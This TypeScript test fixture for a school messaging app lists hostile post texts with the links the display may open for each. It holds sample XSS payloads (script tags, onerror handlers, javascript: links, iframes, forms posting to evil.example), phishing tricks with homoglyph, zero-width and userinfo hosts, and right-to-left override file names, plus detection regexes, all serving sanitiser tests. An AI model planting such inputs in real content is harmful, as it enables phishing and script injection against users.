// Texts a hostile author could have the school service hand out as posts, replies and notes:
// disguised links, classes and ids that lay a text over the card, pictures from other hosts and
// inline ones, direction overrides and zero-width characters in hosts and in plain text, a user part
// before the host, look-alike letters and other scripts in a host, YouTube's redirect dressed as a
// video and pictures on the still host beside its stills. Each one comes with the
// addresses the display may open for it, in order; anything else it opens is a fault. Plain data,
// so the unit tests and the end-to-end test that seeds it in the demo service share it.

export interface HostileText {
  key: string;
  content: string;
  /** The addresses of the links the display makes, each shown and opened exactly so. */
  opens: string[];
}

const SVG_DATA = 'data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=';

export const HOSTILE_TEXTS: readonly HostileText[] = [
  {
    key: 'disguisedLink',
    content: 'Giriş: <a class="external-link" target="https://evil.example/giris">https://okul.example.com/giris</a>',
    opens: ['https://okul.example.com/giris'],
  },
  {
    key: 'hrefUnderText',
    content: 'Bkz <a href="https://evil.example/x" class="external-link">okul.example.com/duyuru</a> lütfen',
    opens: ['http://okul.example.com/duyuru'],
  },
  {
    key: 'disguisedVideo',
    content:
      '<a class="external-link youtube" target="https://evil.example/watch?v=abc"><img class="youtube" src="https://img.youtube.com/vi/abc/0.jpg"></a>',
    opens: [],
  },
  {
    key: 'videoPathOnOtherHost',
    content: 'Video: https://evil.example/youtube.com/watch?v=abc',
    opens: ['https://evil.example/youtube.com/watch?v=abc'],
  },
  {
    key: 'pageOverCard',
    content:
      '<div class="ion-page" id="author-row" style="position:fixed;top:0;left:0;z-index:9999">Kaplama</div>' +
      '<span class="author-row external-link" target="https://evil.example/">Ayşe Yılmaz</span>',
    opens: [],
  },
  {
    key: 'remotePictures',
    content:
      'İz <img src="http://any.host/pixel.gif"><img src="https://okulstorage.example.com.evil.example/x.png">' +
      `<img src="${SVG_DATA}"><img src="//any.host/p.gif"><img srcset="http://any.host/s.gif 1x">`,
    opens: [],
  },
  {
    key: 'directionOverride',
    content: 'Dosya: https://okul.example.com/odev\u202Efdp.exe ektedir',
    opens: ['https://okul.example.com/odevfdp.exe'],
  },
  {
    key: 'zeroWidthHost',
    content:
      'Giriş https://okul\u200B.example.com/giris ve okul.example.com\u2060/veli ve https://\uFEFFokul.example.com\u200D/',
    opens: ['https://okul.example.com/giris', 'http://okul.example.com/veli', 'https://okul.example.com/'],
  },
  {
    key: 'userPart',
    content: 'Giriş: https://okul.example.com@evil.example/giris ve http://veli:parola@evil.example/ lütfen',
    opens: [],
  },
  {
    key: 'lookAlikeHost',
    content: 'Giriş: https://okul.\u0435\u0445ample.com/giris ve https://örnek.com.tr/duyuru',
    opens: ['https://okul.xn--ample-ywe6i.com/giris', 'https://örnek.com.tr/duyuru'],
  },
  {
    key: 'otherScriptHosts',
    content:
      'Bağlantılar: ok\u057Dl.example.com, https://pa\u10E7pal.example/giris, https://okul-\u13DAchool.example/ ve ' +
      '\u0430\u0440\u0440\u04CF\u0435.com; yerinde kalanlar: https://\u0430\u0440\u0440\u04CF\u0435.\u0440\u0444/ ' +
      'https://örnek.com.tr/duyuru https://\u043F\u0440\u0438\u043C\u0435\u0440.\u0440\u0444/ https://日本語ひらがなabc.jp/',
    opens: [
      'http://xn--okl-9fe.example.com',
      'https://xn--papal-5tu.example/giris',
      'https://xn--okul-chool-er8b.example/',
      'http://xn--80ak6aa92e.com',
      'https://\u0430\u0440\u0440\u04CF\u0435.\u0440\u0444/',
      'https://örnek.com.tr/duyuru',
      'https://\u043F\u0440\u0438\u043C\u0435\u0440.\u0440\u0444/',
      'https://日本語ひらがなabc.jp/',
    ],
  },
  {
    key: 'redirectStill',
    content:
      'Video: https://www.youtube.com/redirect?x=youtube.com/watch?v=abc&q=https://evil.example/ ' +
      '<img src="https://img.youtube.com/vi/abc/0.jpg?u=1"><img src="https://img.youtube.com/redirect?q=evil.example">',
    opens: ['https://www.youtube.com/redirect?x=youtube.com/watch?v=abc&q=https://evil.example/'],
  },
  {
    key: 'overridesInText',
    content:
      'Ödev dosyası: \u202Efdp.exe lütfen açın, \u202Bnot\u202C \u2067isolate\u2069 \u202Dzorla\u202C \u2066x\u2069\u2068y\u2069 ' +
      '\u{1F468}\u200D\u{1F469}\u200D\u{1F467} aile',
    opens: [],
  },
  {
    key: 'scriptsAndHandlers',
    content:
      '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true">' +
      '<a href="javascript:window.__ran = true" class="external-link" target="javascript:window.__ran = true">tıkla</a>' +
      '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="p"></form>',
    opens: [],
  },
  {
    key: 'otherSchemes',
    content: 'ftp://okul.example.com/a mailto:mudur@okul.example.com <a target="intent://x">uygulama</a>',
    opens: [],
  },
];

/** A file name whose last letters are turned round: shown as it is it reads "odevexe.pdf". */
export const HOSTILE_FILE_NAME = 'odev\u202Efdp.exe';
export const HOSTILE_FILE_NAME_SHOWN = 'odevfdp.exe';

/** A name and an amount as a hostile service could send them: "Ayşe Yılmaz" read backwards, "7500" as "0057". */
export const HOSTILE_NAME = 'Ay\u015Fe \u202Ezaml\u0131Y\u202C';
export const HOSTILE_AMOUNT = '\u202E0057';

/** The direction controls no text the app shows may hold. */
export const DIRECTION_CONTROL = /[\u202A-\u202E\u2066-\u2069]/;

/** The characters none of the shown link texts and hosts may hold. */
export const HIDDEN_CONTROL = /[\u200B-\u200D\u2060\uFEFF\u202A-\u202E\u2066-\u2069]/;
